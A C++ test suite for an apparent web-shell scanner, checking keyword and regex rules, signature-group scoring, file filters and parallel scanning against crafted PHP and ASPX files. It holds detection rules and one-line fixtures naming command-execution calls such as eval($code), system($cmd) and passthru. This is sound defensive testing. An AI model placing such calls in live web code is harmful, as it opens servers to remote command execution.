// The scanner program run as an administrator runs it: over a directory of
// crafted files, against databases made with sqlite3 in the test.
#include <gtest/gtest.h>
#include <signal.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <map>
#include <regex>
#include <set>
#include <sstream>

#include "avd_files.h"
#include "fakes/fakes.h"
#include "fakes/program_dir.h"
#include "fakes/signals.h"
#include "script_decoder.h"

namespace fs = std::filesystem;
using namespace vorn::testing;

namespace {

// Parent folders are made first because an ofstream does not create them. Binary mode keeps "\r\n"
// and byte counts as given, which the tests on line endings and on the size limit depend on. The
// stream is a temporary, so the text is flushed and the file closed by the end of the statement,
// before a scan can start.
void write_file(const fs::path& p, const std::string& text) {
  fs::create_directories(p.parent_path());
  std::ofstream(p, std::ios::binary) << text;
}

// One object line of a scan's output, kept as the text that was printed, so percentages are
// compared as strings: "70", not 70. The keyword is whatever stands after [trigger_kw]=: the text
// of a rule in the keyword tests, the number of the group in the group tests, and empty when
// nothing matched.
struct Finding {
  std::string percent, kind, keyword;
};

// A program directory of its own for a test, with a place for databases (qavd) and one for the
// files to scan (site). A test asks problem() first and skips if it is not empty, then calls
// make_db and write_file, then scan, and reads the printed output through findings. No state
// passes between runs except what lies in the directory.
class Scanner {
 public:
  // Both folders are made here, since make_db and scan take them as given. The check for sqlite3
  // is stored and not acted on, because a constructor cannot skip a test: GTEST_SKIP has to return
  // from the test body itself.
  Scanner() {
    problem_ = sqlite3_problem();
    fs::create_directories(dir_ / "qavd");
    fs::create_directories(site());
  }
  // Empty when sqlite3 can be used, otherwise the reason it cannot, shown as the text of the skip.
  const std::string& problem() const { return problem_; }
  fs::path site() const { return dir_ / "site"; }
  const TempProgramDir& dir() const { return dir_; }

  // The schema goes before the caller's rows, so the SQL a test passes in holds nothing but INSERT
  // statements. run_sqlite3 hands back an empty string on success and the error text otherwise.
  // ASSERT_EQ returns from this function alone: a bad statement is recorded as a failure, yet the
  // calling test runs on and may report further failures that follow from it.
  void make_db(const std::string& name, const std::string& sql) {
    ASSERT_EQ(run_sqlite3(dir_ / "qavd" / name, std::string(avd_schema()) + sql), "");
  }

  // Runs the program to its end over the whole site folder, with the test's directory as working
  // directory. The extra options come after --scan. findings() needs the lines that --vbso prints,
  // so callers that use it have to pass that option here.
  RunResult scan(std::vector<std::string> extra = {}) {
    std::vector<std::string> args{"--scan=" + site().string()};
    args.insert(args.end(), extra.begin(), extra.end());
    return run_program(dir_ / "shellsift", args, dir_.path());
  }

  // The object lines of a --vbso run, by file name.
  static std::map<std::string, Finding> findings(const std::string& out) {
    // Groups 1 to 4 are percent, kind, keyword and path. The database may be empty (\S*), as for a
    // file with no hit. The texts of line and keyword are greedy, so a scanned line that itself
    // holds "[trigger_kw]=" is still split at the last such mark. Static, because compiling a
    // std::regex is slow and this runs after nearly each scan.
    static const std::regex line(
        R"(\[info\]=\[\d+\]\[(\d+)%\] \[([^\]]*)\] \[trigger_db\]=\S* \[trigger_line\]=.* \[trigger_kw\]=(.*) \[obj_path\]=(.*))");
    // The key is the bare file name, without folders. Two scanned files of the same name in
    // different folders share one entry and the later line wins, so the samples of one test need
    // distinct names.
    std::map<std::string, Finding> out_map;
    std::istringstream in(out);
    for (std::string l; std::getline(in, l);) {
      std::smatch m;
      // Lines that are not object lines (start, summary, skipped files) do not match and are
      // passed over. A file missing from the map was therefore not reported at all, which the
      // tests tell apart from a file reported as Normal.
      if (std::regex_search(l, m, line))
        out_map[fs::path(m[4].str()).filename().string()] = {m[1].str(), m[2].str(), m[3].str()};
    }
    return out_map;
  }

 private:
  // Belongs to this object alone, so databases, settings and samples of one test are not seen by
  // another.
  TempProgramDir dir_;
  std::string problem_;
};

// The help text is a contract down to its spacing: the whole output is compared, so a changed
// word, a changed order of options or a stray log line on the console fails the test. The "\r\n"
// inside the texts of --only and --ignore is part of what is printed.
TEST(ShellsiftProgram, HelpPrintsTheOptionsAndNothingElse) {
  TempProgramDir dir;
  auto r = run_program(dir / "shellsift", {"--help"}, dir.path());
  EXPECT_EQ(r.exit_code, 0);
  const std::string expected =
      "QEL Anti-Virus Program Options:\n"
      "  --help                Show all help info.\n"
      "  --remote arg          [Optional] Remote addr. Example: --remote=127.0.0.1\n"
      "  --port arg            [Optional] Remote port. Example: --port=44311\n"
      "  --prefix arg          [Optional] Mutex and log prefix. Example: --prefix=abcd\n"
      "  --scan arg            [Optional] Scan target file object. Example: --scan=/www/upload_dir\n"
      "  --vbso                [Optional] Show verbose output. Example: --vbso\n"
      "  --prl                 [Optional] Scanning the specified object in parallel. Example: --prl\n"
      "  --only arg            [Optional] Only scan specified file types.\r\n"
      "                         --only=asp,aspx,php,jsp\n"
      "  --ignore arg          [Optional] Ignore specified file types when scanning.\r\n"
      "                         --ignore=txt,md,war,gitignore,htaccess\n"
      "  --st arg              [Optional] Suspicious threshold. Default is 70% . Example: --st=70\n"
      "\n";
  EXPECT_EQ(r.out, expected);
  // Help has to return before the program touches its directory. A log or a lock file here would
  // show that asking for help had begun a normal run.
  EXPECT_FALSE(fs::exists(dir / "log" / "shellsift.log"));
  EXPECT_FALSE(fs::exists(dir / "shellsift_.lck"));
}

// Checks the order of the start: plug-ins are loaded, then the target is checked, and the lock is
// taken after that. A missing target is reported in the output and not by the exit code, which
// stays 0.
TEST(ShellsiftProgram, AMissingTargetEndsTheRunBeforeTheLock) {
  TempProgramDir dir;
  // The path is passed with a slash at its end while the message below is expected without one, so
  // the program has to trim the target before it checks and prints it.
  auto r = run_program(dir / "shellsift", {"--scan=" + (dir / "nowhere/").string()}, dir.path());
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_NE(
      r.out.find("[info]=[savk,s,STDE] info=Target object NOT exist: " + (dir / "nowhere").string() + "\n"),
      std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("[pid]="), std::string::npos)
      << "the plug-ins were loaded before the target was checked";
  EXPECT_FALSE(fs::exists(dir / "shellsift_.lck"));
  // Together with the missing lock file this shows that the run stopped at the check and did not
  // go on to scan an empty set of files.
  EXPECT_EQ(r.out.find("Begin scanning"), std::string::npos);
}

// Covers how a row of the kw table is matched and which kind it reports. Nine small files meet
// seven rules, each file built to meet or just miss one of them, except for both_kinds.php, which
// meets two on the same line.
TEST(ShellsiftProgram, KeywordsAndWholeLineExpressions) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  s.make_db("rules.avd",
            "INSERT INTO kw VALUES('eval',1,0,3);"
            "INSERT INTO kw VALUES('.*assert\\(.*',1,0,5);"
            "INSERT INTO kw VALUES('passthru',0,0,2);"
            "INSERT INTO kw VALUES('FilesMgr',0,1,6);"
            "INSERT INTO kw VALUES('.*obf.*',2,0,7);"
            // a gated "suspicious" rule whose text sorts before the web-shell rule
            "INSERT INTO kw VALUES('(?#unless: checked).*sink\\(.*',1,0,2);"
            "INSERT INTO kw VALUES('.*sink\\(\\$_GET.*',1,0,3);");
  // The pair part_line.php and whole_line.php separates a match of the whole line from a search:
  // the rule "eval" is an expression without ".*", so "x=eval $y;" must pass while a line that is
  // just "eval" must hit.
  write_file(s.site() / "part_line.php", "<?php\nx=eval $y;\n");
  write_file(s.site() / "whole_line.php", "<?php\neval\n");
  write_file(s.site() / "any_case.php", "<?php\n  PassThru($c);\n");
  write_file(s.site() / "regex_anywhere.php", "<?php\n  @assert($_x);\n");
  write_file(s.site() / "wrong_case.php", "filesmgr\n");
  write_file(s.site() / "right_case.php", "echo FilesMgr;\n");
  write_file(s.site() / "plain_not_regex.php", "see .*obf.* here\n");
  // This line meets both sink rules. The gated one applies too, since the file nowhere holds
  // "checked", and it gives the weaker kind. The result must not depend on which of the two rules
  // is tried first.
  write_file(s.site() / "both_kinds.php", "<?php sink($_GET[1]);\n");
  write_file(s.site() / "suspicious_only.php", "<?php sink($x);\n");

  // Without --vbso the files that are Normal would not be told apart from files that were not
  // looked at, and two of the nine are expected to be Normal.
  auto r = s.scan({"--vbso"});
  auto f = Scanner::findings(r.out);
  const std::map<std::string, std::pair<std::string, std::string>> expected = {
      {"part_line.php", {"0", "Normal"}},  // "eval" must match the whole line
      {"whole_line.php", {"100", "WebShell"}},
      {"any_case.php", {"100", "Suspicious"}},      // a keyword without case
      {"regex_anywhere.php", {"100", "Backdoor"}},  // ".*x.*" hits anywhere
      {"wrong_case.php", {"0", "Normal"}},          // a keyword with case
      {"right_case.php", {"100", "Malicious Code"}},
      {"plain_not_regex.php", {"100", "Obfuscated Code"}},  // kw_is_regex 2 is a plain keyword
      {"both_kinds.php", {"100", "WebShell"}},  // a definite kind outweighs "suspicious" on one line
      {"suspicious_only.php", {"100", "Suspicious"}},
  };
  for (const auto& [name, want] : expected) {
    // Tested before the lookups below, because operator[] on the map would add an empty entry for
    // a missing name and the comparison would then fail with a misleading empty value.
    ASSERT_TRUE(f.count(name)) << name << " was not reported\n" << r.out;
    EXPECT_EQ(f[name].percent, want.first) << name;
    EXPECT_EQ(f[name].kind, want.second) << name;
  }
  EXPECT_EQ(f["whole_line.php"].keyword, "eval");
  // Seven of the nine files are flagged: all but part_line.php and wrong_case.php.
  EXPECT_NE(r.out.find("[Suspicious Founded]=7"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("[Total Scanned]=9"), std::string::npos) << r.out;
  // The seven rules split into three plain ones and four expressions. The rule with regex flag 2
  // is counted with the plain ones, beside passthru and FilesMgr; the expressions are eval, assert
  // and the two sink rules.
  EXPECT_NE(r.out.find("Signature reloaded. [ori]=3 [regex]=4 [group]=0 [signature]=0 [ds]="),
            std::string::npos)
      << r.out;
}

// A pattern's file condition and exclusion are read from the whole file, not
// the line: it hits in a file that holds one of the first texts and none of
// the second, wherever they stand.
TEST(ShellsiftProgram, FileConditionsAndExclusionsOfAPattern) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  // Both conditions sit in comment groups at the head of the pattern, with "|" between
  // alternatives. The text of a group ends at the first closing bracket, so "TryParse(" may hold
  // an opening one. The rest of the pattern is an ordinary expression for one line. Case flag 0
  // holds for the conditions as well as for the line.
  s.make_db("rules.avd", "INSERT INTO kw VALUES('(?#file: Request|Input)(?#unless: TryParse(|Allowed)"
                         ".*start\\(\\w+\\).*',1,0,3);");
  // The first two files meet one condition text each, the second of them in other letters and on a
  // line after the hit. The two excluded files hold an exclusion text after and before the hit. In
  // no_match.aspx the condition is met but "1 + x" is no \w+, so a condition alone must not flag a
  // file.
  const struct {
    const char* name;
    const char* text;
    bool flagged;
  } cases[] = {
      {"condition_met.aspx", "x = Request[1];\nstart(x);\n", true},
      {"other_condition_text.aspx", "start(x);\nINPUT\n", true},
      {"no_condition.aspx", "start(x);\n", false},
      {"excluded_after.aspx", "x = Request[1];\nstart(x);\nint.TryParse(x, out n);\n", false},
      {"excluded_before.aspx", "allowed = new[] {1};\nx = Request[1];\nstart(x);\n", false},
      {"no_match.aspx", "x = Request[1];\nstart(1 + x);\n", false},
  };
  for (const auto& c : cases) write_file(s.site() / c.name, c.text);
  const auto r = s.scan({"--vbso"});
  auto f = Scanner::findings(r.out);
  for (const auto& c : cases) {
    // A file that is not flagged has to appear all the same, as Normal. Without this check a scan
    // that dropped the file would look like a correct negative.
    ASSERT_TRUE(f.count(c.name)) << c.name << " was not reported\n" << r.out;
    EXPECT_EQ(f[c.name].kind, c.flagged ? "WebShell" : "Normal") << c.name;
  }
}

// A signature group scores a file by the share of the group's lines that the file holds, and flags
// it once that share reaches the threshold. The test covers the score on both sides of the
// threshold, its rounding, repeated lines, and a group that claims no lines.
TEST(ShellsiftProgram, GroupsOfLineSignaturesAgainstTheThreshold) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  // Groups 1 (10 lines), 2 (3 lines), 3 (100 lines) and 9 (claims 0 lines).
  std::string sql =
      "INSERT INTO [group] VALUES(1,10);INSERT INTO [group] VALUES(2,3);"
      "INSERT INTO [group] VALUES(3,100);INSERT INTO [group] VALUES(9,0);";
  // Runs on across all four groups, so each signature row gets an id of its own.
  int sid = 0;
  auto lines_of = [](const std::string& tag, int n) {
    std::vector<std::string> out;
    for (int i = 0; i < n; ++i) out.push_back(tag + " line " + std::to_string(i) + ";");
    return out;
  };
  const auto g1 = lines_of("$g1", 10), g2 = lines_of("$g2", 3), g3 = lines_of("$g3", 100),
             g9 = lines_of("$g9", 1);
  // The rows carry the lines in their plain form, while the files below hold them changed, so a
  // match shows that file lines are normalised before they are compared.
  for (const auto& l : g1) sql += signature_row(++sid, l, 1);
  for (const auto& l : g2) sql += signature_row(++sid, l, 2);
  for (const auto& l : g3) sql += signature_row(++sid, l, 3);
  for (const auto& l : g9) sql += signature_row(++sid, l, 9);
  // All groups and signatures go in with one call, after the SQL is complete, so the schema is
  // applied to this database once.
  s.make_db("groups.avd", sql);

  // A file of the first n lines of a group, in a form that normalises to them.
  auto file_of = [&](const std::string& name, const std::vector<std::string>& lines, int n) {
    std::string text = "<?php\n";
    // Spaces on both sides and a carriage return at the end have to be dropped by the scanner for
    // the line to match. The caller must keep n within the number of lines, as there is no check
    // here.
    for (int i = 0; i < n; ++i) text += "  " + lines[i] + "  \r\n";
    text += lines[0] + "\n";  // the same signature again counts once
    // Turns "$g1" into "$G1", so that the lines also differ from the signatures in case. The other
    // text of the file holds no small g and is not changed.
    for (auto& c : text)
      if (c == 'g') c = 'G';
    write_file(s.site() / name, text);
  };
  // Seven of ten lines is exactly the default threshold of 70%, six of ten is just below it. The
  // first line is written a second time in each file, so counting repeats would lift
  // six_of_ten.php to seven hits and flag it.
  file_of("seven_of_ten.php", g1, 7);
  file_of("six_of_ten.php", g1, 6);
  file_of("two_of_three.php", g2, 2);
  file_of("29_of_100.php", g3, 29);
  file_of("group_of_none.php", g9, 1);

  auto r = s.scan({"--vbso"});
  auto f = Scanner::findings(r.out);
  // Percentages are cut, not rounded: 2 of 3 is 66.67 and prints as 66. For 29 of 100 the expected
  // value is 28, because 0.29 * 100 in a double is a little under 29 before the fraction is
  // dropped. The keyword is the group's number, given below the threshold too; a group of 0 lines
  // yields no share and names no group.
  const std::map<std::string, std::tuple<std::string, std::string, std::string>> expected = {
      {"seven_of_ten.php", {"70", "Suspicious Signature Group", "1"}},
      {"six_of_ten.php", {"60", "Normal", "1"}},
      {"two_of_three.php", {"66", "Normal", "2"}},
      {"29_of_100.php", {"28", "Normal", "3"}},
      {"group_of_none.php", {"0", "Normal", ""}},
  };
  for (const auto& [name, want] : expected) {
    // Stops the test at a missing file, before operator[] can add an empty entry for it.
    ASSERT_TRUE(f.count(name)) << name << " was not reported\n" << r.out;
    EXPECT_EQ(f[name].percent, std::get<0>(want)) << name;
    EXPECT_EQ(f[name].kind, std::get<1>(want)) << name;
    EXPECT_EQ(f[name].keyword, std::get<2>(want)) << name;
  }
  // Of the five files just seven_of_ten.php may count. The next line pins the default threshold,
  // which no option sets in this run, and shows that it is held as a fraction of one and not as a
  // percentage.
  EXPECT_NE(r.out.find("[Suspicious Founded]=1"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("Scan Finished (Suspicious Threshold)=0.7"), std::string::npos) << r.out;
}

// The limit is 10 * 1024 * 1024 = 10485760 bytes and includes that size: such a file is read to
// its end, and one byte more means the content is not looked at. A file over the limit is still
// reported, as Normal.
TEST(ShellsiftProgram, FilesAboveTenMebibytesAreNotRead) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  s.make_db("kw.avd", "INSERT INTO kw VALUES('webshell_marker',0,0,3);");
  // The marker stands in the last line, so a hit also proves that the file was read up to its last
  // byte and not just in its first part.
  const std::string tail = "\nwebshell_marker\n";
  // The first pair is written with its type so that the element type of the list can be deduced;
  // the second can then be given in bare braces.
  for (auto [name, size] :
       {std::pair<const char*, std::size_t>{"at_limit.php", 10485760}, {"one_more.php", 10485761}}) {
    // The filler is shortened by the length of the tail, so that filler and tail add up to the
    // size wanted. The assertion below checks it on disk, since an error of one byte would make
    // the test meaningless.
    std::string text(size - tail.size(), 'a');
    write_file(s.site() / name, text + tail);
    ASSERT_EQ(fs::file_size(s.site() / name), size);
  }
  // A file of no bytes has no line to match. It must come through as an ordinary Normal result,
  // neither an error nor a gap in the output.
  write_file(s.site() / "empty.php", "");
  // The lookups below use operator[] without a check for presence. A file that was not reported
  // yields empty strings, which match none of the expected values, so the test still fails for it.
  auto f = Scanner::findings(s.scan({"--vbso"}).out);
  EXPECT_EQ(f["at_limit.php"].percent, "100");
  EXPECT_EQ(f["one_more.php"].percent, "0");
  EXPECT_EQ(f["one_more.php"].kind, "Normal");
  EXPECT_EQ(f["empty.php"].kind, "Normal");
}

// Two things in one run: which plug-ins a scan can do without, and whether file contents stay
// apart when buffers are used again. Deleting the modules is a hard check, since a scan that needs
// one of them cannot find it.
TEST(ShellsiftProgram, AScanLoadsOnlyTheModulesItUsesAndReadsEveryFileWhole) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  // One plain keyword and no signature rows. The absence of signatures matters, because it is what
  // lets the scan run without crypto.so.
  s.make_db("kw.avd", "INSERT INTO kw VALUES('webshell_marker',0,0,3);");
  // A scan makes no link, no archive and no Windows chore, reads its
  // databases without the sql module and, without signatures, needs no digest.
  for (const char* module : {"ipc.so", "compress.so", "winchore.so", "sql.so", "crypto.so"})
    fs::remove(s.dir() / module);
  // Put at the end of the large files, so that reading just a first block would miss it.
  const std::string tail = "\nwebshell_marker\n";
  // 3 << 20 is 3 MiB of filler, far below the size limit of ten, so this file has to be read and
  // flagged.
  write_file(s.site() / "big.php",
             std::string(3 << 20, 'a') + tail);  // more than a thread keeps between files
  write_file(s.site() / "mid.php", std::string(300000, 'a') + tail);
  // Shorter files read after mid.php into the same buffer must not see its marker.
  for (int i = 1; i <= 4; ++i)
    write_file(s.site() / ("clean" + std::to_string(i) + ".php"), std::string(i * 999, 'b'));
  // The same files are scanned by one thread and then in parallel, since the handling of buffers
  // may differ between the two. The last argument names the mode in failure messages: --vbso for
  // the first run, --prl for the second.
  for (const std::vector<std::string>& args : {std::vector<std::string>{"--vbso"}, {"--vbso", "--prl"}}) {
    auto r = s.scan(args);
    auto f = Scanner::findings(r.out);
    EXPECT_EQ(r.out.find("[savk,pgc"), std::string::npos) << r.out;
    EXPECT_EQ(f["big.php"].percent, "100") << args.back() << "\n" << r.out;
    EXPECT_EQ(f["mid.php"].percent, "100") << args.back();
    for (int i = 1; i <= 4; ++i)
      EXPECT_EQ(f["clean" + std::to_string(i) + ".php"].kind, "Normal") << args.back();
    // big.php and mid.php and nothing else. A marker left over in a buffer would make one of the
    // short files count and raise this number.
    EXPECT_NE(r.out.find("[Suspicious Founded]=2"), std::string::npos) << r.out;
  }
}

// All three files hold the marker and differ in extension alone, so what appears in the output
// depends on the filter and not on the content. b.PHP is there to show that the comparison keeps
// case: it is not a php file for --only=php.
TEST(ShellsiftProgram, OnlyAndIgnoreChooseByExactExtension) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  s.make_db("kw.avd", "INSERT INTO kw VALUES('webshell_marker',0,0,3);");
  for (const char* name : {"a.php", "b.PHP", "c.txt"}) write_file(s.site() / name, "webshell_marker\n");

  // The set names the files that must be scanned; the rest must be listed as skipped. The last
  // case holds a list of nothing but commas, which names no type: --only is still in force then
  // and lets no file through, instead of falling back to scanning them all.
  struct Case {
    std::vector<std::string> args;
    std::set<std::string> scanned;
  } cases[] = {
      {{"--only=php"}, {"a.php"}},
      {{"--only=php", "--ignore=php"}, {"a.php"}},  // --ignore has no effect beside --only
      {{"--ignore=txt"}, {"a.php", "b.PHP"}},
      {{"--only=,,"}, {}},
  };
  for (const auto& c : cases) {
    // A copy, because the cases are read through a const reference and --vbso has to be added for
    // the object lines.
    auto args = c.args;
    args.push_back("--vbso");
    auto r = s.scan(args);
    auto f = Scanner::findings(r.out);
    std::set<std::string> scanned;
    for (const auto& [name, finding] : f) scanned.insert(name);
    EXPECT_EQ(scanned, c.scanned) << c.args[0] << "\n" << r.out;
    for (const char* name : {"a.php", "b.PHP", "c.txt"}) {
      // Together with the set compared above this shows that a file is either scanned or reported
      // as skipped, and not both or neither. The full path is searched for, so a.php in some other
      // message does not count.
      const bool skipped = r.out.find("[Skipped] [path]=" + (s.site() / name).string()) != std::string::npos;
      EXPECT_EQ(skipped, !c.scanned.count(name)) << name << " with " << c.args[0];
    }
    // The total of objects stays 3 in all four cases, while the number scanned follows the filter,
    // down to 0 in the last one.
    EXPECT_NE(r.out.find("[Total Enum Obj]=3"), std::string::npos) << "skipped objects are counted";
    EXPECT_NE(r.out.find("[Total Scanned]=" + std::to_string(c.scanned.size())), std::string::npos) << r.out;
  }
}

// In a parallel scan the main thread waits for the tasks it handed out. If a refused task were
// still waited for, the run would hang, so the test looks for an end within a fixed time, and for
// one message for each file that could not be queued.
TEST(ShellsiftProgram, AParallelScanWhosePoolRefusesEveryTaskStillEnds) {
  Scanner s;
  if (!s.problem().empty()) GTEST_SKIP() << s.problem();
  s.make_db("kw.avd", "INSERT INTO kw VALUES('webshell_marker',0,0,3);");
  // No place in the queue and no time to wait for one, so the pool turns down each task at once.
  // The settings have to be written before the program starts.
  s.dir().write_cfg(
      "<anti_virus><pool><max_queue>0</max_queue><queue_timeout_ms>0</queue_timeout_ms></pool>"
      "</anti_virus>");
  for (int i = 0; i < 3; ++i) write_file(s.site() / ("f" + std::to_string(i) + ".php"), "webshell_marker\n");

  const fs::path out = s.dir() / "out.txt";
  // Started in the background and not through run(), because a hang is the very failure looked
  // for: the test needs the process id to end it, and the output in a file to show how far it
  // came.
  const int pid =
      spawn_program(s.dir() / "shellsift", {"--scan=" + s.site().string(), "--prl"}, s.dir().path(), out);
  // Sixty seconds is a bound for the failure case; a run that works ends long before. A negative
  // result means that the process had not ended in that time.
  const int rc = wait_program(pid, std::chrono::seconds(60));
  // The process is killed first and then waited for without a limit, so that no child is left
  // behind and the output file is complete when the assertion below reads it.
  if (rc < 0) vorn::testing::signal_process(pid, SIGKILL), wait_program(pid);
  ASSERT_EQ(rc, 0) << "the scan did not end\n" << read_file(out);
  const std::string text = read_file(out);
  std::size_t refused = 0;
  // Counts how often the message occurs. find returns npos when there are no more, and moving one
  // past the last hit keeps the loop from finding the same place for ever.
  for (std::size_t at = 0; (at = text.find("[Scan task refused] [path]=", at)) != std::string::npos; ++at)
    ++refused;
  // One refusal for each of the three files: none may be lost silently, and none reported twice.
  EXPECT_EQ(refused, 3u) << text;
  // The two closing messages show that the scan reached its normal end and that the program then
  // left in the ordinary way, which an exit code of 0 alone would not tell.
  EXPECT_NE(text.find("-Scan Virus Finished"), std::string::npos) << text;
  EXPECT_NE(text.find("QEL Anti-Virus program exit."), std::string::npos) << text;
}

}  // namespace

namespace {

// The starter database against web shells of each language (our own samples,
// tests/shells) and against real code from Debian's packages: the share of
// shells found and of ordinary files flagged, printed and held to a floor and
// a ceiling.
std::string scan_with_starter(const TempProgramDir& dir, const fs::path& target, const std::string& ext) {
  // Limited to one extension, so that other files under the target, such as the scripts and styles
  // of a package, do not enter the totals. --vbso is needed for findings() and flagged_list() to
  // have lines to read.
  auto r =
      run_program(dir / "shellsift", {"--scan=" + target.string(), "--only=" + ext, "--vbso"}, dir.path());
  // EXPECT and not ASSERT, as ASSERT returns without a value and this function has to return a
  // string. A failed run therefore still hands its output to the caller.
  EXPECT_EQ(r.exit_code, 0) << r.out;
  return r.out;
}

// Copies the database from the stage directory into a program directory that has none yet. To be
// called once for each directory and before the first scan: copy_file throws if the target exists,
// and also if the starter database was not built.
void with_starter_db(const TempProgramDir& dir) {
  fs::create_directories(dir / "qavd");
  fs::copy_file(fs::path(VORN_STAGE_DIR) / "qavd" / "starter.avd", dir / "qavd" / "starter.avd");
}

// Writes the samples of a file of tests/shells into site, one per "==== <name>"
// line, to <name><suffix>; their names.
std::set<std::string> write_samples(const std::string& samples, const fs::path& site, const std::string& suffix) {
  // The path comes from the build as a macro. If the file cannot be opened the check below records
  // it and the loop finds no lines; the callers then fail on the number of names returned.
  std::ifstream in(fs::path(VORN_SHELL_SAMPLES) / samples);
  EXPECT_TRUE(in) << samples;
  fs::create_directories(site);
  std::ofstream out;
  std::set<std::string> names;
  for (std::string line; std::getline(in, line);) {
    // rfind with position 0 looks at the start of the line alone, so it is a test for a prefix.
    // The mark "==== " has five characters and the name is what follows: "==== a" with the suffix
    // ".php" gives a.php.
    if (line.rfind("==== ", 0) == 0) {
      // An open stream cannot be opened again, so the previous sample is closed first. At the
      // first header nothing is open and close sets the fail bit, which a successful open clears.
      out.close();
      // A repeated name would write over the earlier sample and make the set smaller than the file
      // suggests, which would distort the share that is measured.
      EXPECT_TRUE(names.insert(line.substr(5)).second) << "a name twice: " << line;
      out.open(site / (line.substr(5) + suffix), std::ios::binary);
    } else if (out.is_open()) {
      // Text before the first header belongs to no sample and is dropped, so a sample file may
      // begin with notes. getline took the line's end away and it is put back here, so each sample
      // ends in a newline.
      out << line << "\n";
    }
  }
  return names;
}

// Measures how many of the sample shells the shipped rules find, language by language, and holds
// the share to a floor. A floor below 1 lets a new sample be added before a rule for it exists;
// the printed list names what is still missed.
TEST(ShellsiftProgram, TheStarterDatabaseFindsWebShellsOfEachLanguage) {
  TempProgramDir dir;
  with_starter_db(dir);
  const struct {
    std::string ext;
    double floor;
  } sets[] = {{"php", 0.95}, {"jsp", 0.7}, {"asp", 0.7}, {"aspx", 0.7}};
  // Each language has its own folder below site and its own scan, so a sample of one language
  // cannot count for another.
  for (const auto& set : sets) {
    const fs::path site = dir / "site" / set.ext;
    const auto names = write_samples("shells_" + set.ext + ".txt", site, "." + set.ext);
    // Fewer than thirty samples would make the share jump with each one. With 30, a floor of 0.7
    // asks for 21 finds and one of 0.95 asks for 29, since 28 of 30 is 0.933.
    ASSERT_GE(names.size(), 30u) << set.ext;
    const auto findings = Scanner::findings(scan_with_starter(dir, site, set.ext));
    std::string missed;
    std::size_t found = 0;
    for (const auto& name : names) {
      auto f = findings.find(name + "." + set.ext);
      // A sample counts as found with any kind but Normal, Suspicious included. One that is
      // missing from the output counts as missed, so a scan that fails lowers the share instead of
      // passing unnoticed.
      if (f != findings.end() && f->second.kind != "Normal")
        ++found;
      else
        missed += " " + name;
    }
    const double share = static_cast<double>(found) / static_cast<double>(names.size());
    // Printed on success too, so the log of a passing run shows how far each language stands above
    // its floor.
    std::cout << set.ext << ": " << found << " of " << names.size() << " web shells found (" << share * 100
              << "%); missed:" << missed << "\n";
    EXPECT_GE(share, set.floor) << set.ext << " missed:" << missed;
  }
}

// A dangerous name counts where it is called as a function of its own, at a
// line's start too, and not as a method, a static member, a variable or part
// of a longer name.
TEST(ShellsiftProgram, TheStarterDatabaseTellsAFunctionFromAMethodOfTheSameName) {
  TempProgramDir dir;
  with_starter_db(dir);
  // The flagged cases have the name at the start of a line, after a space or after "@". In the
  // others "->", "::", "$" or a letter stands directly before it, so the character in front of the
  // name decides. system_line_start has no opening tag, so that truly nothing comes before the
  // name.
  const struct {
    const char* name;
    const char* line;
    bool flagged;
  } cases[] = {
      {"eval_var", "<?php eval($code); ?>", true},
      {"eval_silenced", "<?php @eval($code); ?>", true},
      {"system_line_start", "system($cmd);", true},
      {"system_concat", "<?php echo system($cmd).PHP_EOL; ?>", true},
      {"eval_method", "<?php $this->eval($code); ?>", false},
      {"eval_static", "<?php Parser::eval($code); ?>", false},
      {"eval_variable", "<?php $eval($code); ?>", false},
      {"eval_longer_name", "<?php $x = myeval($code); ?>", false},
      {"system_method", "<?php echo $shell->system($cmd).PHP_EOL; ?>", false},
  };
  for (const auto& c : cases)
    write_file(dir / "site" / (std::string(c.name) + ".php"), std::string(c.line) + "\n");
  // One scan serves all cases, since each stands in a file of its own and a file's result is its
  // own.
  const auto findings = Scanner::findings(scan_with_starter(dir, dir / "site", "php"));
  for (const auto& c : cases) {
    auto f = findings.find(std::string(c.name) + ".php");
    ASSERT_NE(f, findings.end()) << c.name << " was not scanned";
    // Any kind but Normal is accepted, so rules may change how a hit is classed without breaking
    // this test. The rule that hit is printed, which is what one needs to find the cause of a
    // false alarm.
    EXPECT_EQ(f->second.kind != "Normal", c.flagged)
        << c.name << ": " << c.line << " [" << f->second.keyword << "]";
  }
}

// Files named and written as given, scanned with the starter database:
// each flagged (anything but Normal) or not as its case says.
struct ScanCase {
  // Also the key into findings(), so a plain file name that is unique within its list. The
  // extension is part of the case: it decides by which language the text is read.
  const char* name;
  // The pointers refer to string literals, which live as long as the program, so building a vector
  // of cases copies no text.
  const char* text;
  bool flagged;
};

// Writes all cases into one site folder, scans it once and compares file by file. The directory
// must already hold the starter database. One case cannot influence another, because the rules
// look at one file at a time.
void expect_flagged_as_given(const TempProgramDir& dir, const std::vector<ScanCase>& cases) {
  for (const auto& c : cases) write_file(dir / "site" / c.name, std::string(c.text) + "\n");
  // Run without --only, as the lists mix extensions, among them .ashx, .config and .js. The exit
  // code is not looked at here; a scan that broke off shows up as a file that was not scanned,
  // with the whole output in the message.
  const auto out =
      run_program(dir / "shellsift", {"--scan=" + (dir / "site").string(), "--vbso"}, dir.path()).out;
  const auto findings = Scanner::findings(out);
  for (const auto& c : cases) {
    auto f = findings.find(c.name);
    // Fatal, as the iterator is used on the next line. It returns from this helper, so the
    // remaining cases are not compared once one file is missing from the output.
    ASSERT_NE(f, findings.end()) << c.name << " was not scanned\n" << out;
    EXPECT_EQ(f->second.kind != "Normal", c.flagged) << c.name << " [" << f->second.keyword << "]";
  }
}

// The files a scan flagged, a line each, and how many it scanned.
std::string flagged_list(const std::string& out, std::size_t* flagged = nullptr) {
  // One line for each flagged entry, in order of file name, which keeps the output of two runs
  // easy to compare. An empty result means that nothing was flagged, and one caller tests exactly
  // that.
  std::string list;
  for (const auto& [name, f] : Scanner::findings(out))
